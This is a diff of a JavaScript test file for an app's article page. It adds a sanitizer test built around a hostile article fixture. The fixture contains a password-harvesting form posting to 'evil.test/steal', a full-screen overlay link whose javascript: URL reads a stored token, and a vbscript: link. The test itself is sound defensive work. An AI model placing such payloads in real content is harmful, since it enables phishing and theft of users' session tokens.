@@ -43,7 +43,23 @@ describe('article page', () => {
     await kit.screen.tap('培训')
     await kit.screen.tap('站内')
     expect(kit.device.openedUrls).toEqual(['http://127.0.0.1:8787/outside/news/52003.html'])
+    expect(kit.ui.lastToast?.title).toBe('无法打开该地址')
     expect(kit.route()).toBe('pages/index/newsInfo')
+  })
+
+  it('keeps a hostile article inside its block: no form reaches the screen and its cover link opens nothing', async () => {
+    const content =
+      '<p>正文</p><form action="https://evil.test/steal"><input name="pw" placeholder="请输入密码"><button>提交</button></form>' +
+      '<a style="position:fixed;inset:0;z-index:99999" href="javascript:alert(localStorage.getItem(&quot;qv:token&quot;))">返回</a>' +
+      '<a style="position:fixed;inset:0" href=" vbscript:msgbox(1)">封面</a>'
+    const kit = await openArticle({ body: { code: 200, data: { ...article('9'), articleContent: content } } })
+    expect(body().querySelectorAll('form, input, button, [action]')).toHaveLength(0)
+    await kit.screen.tap('返回')
+    await kit.screen.tap('封面')
+    expect(kit.device.openedUrls).toEqual([])
+    expect(kit.device.locations).toEqual([])
+    expect(kit.route()).toBe('pages/index/newsInfo')
+    for (const a of body().querySelectorAll('a')) expect(a.hasAttribute('href')).toBe(false)
   })
 
   it.each([
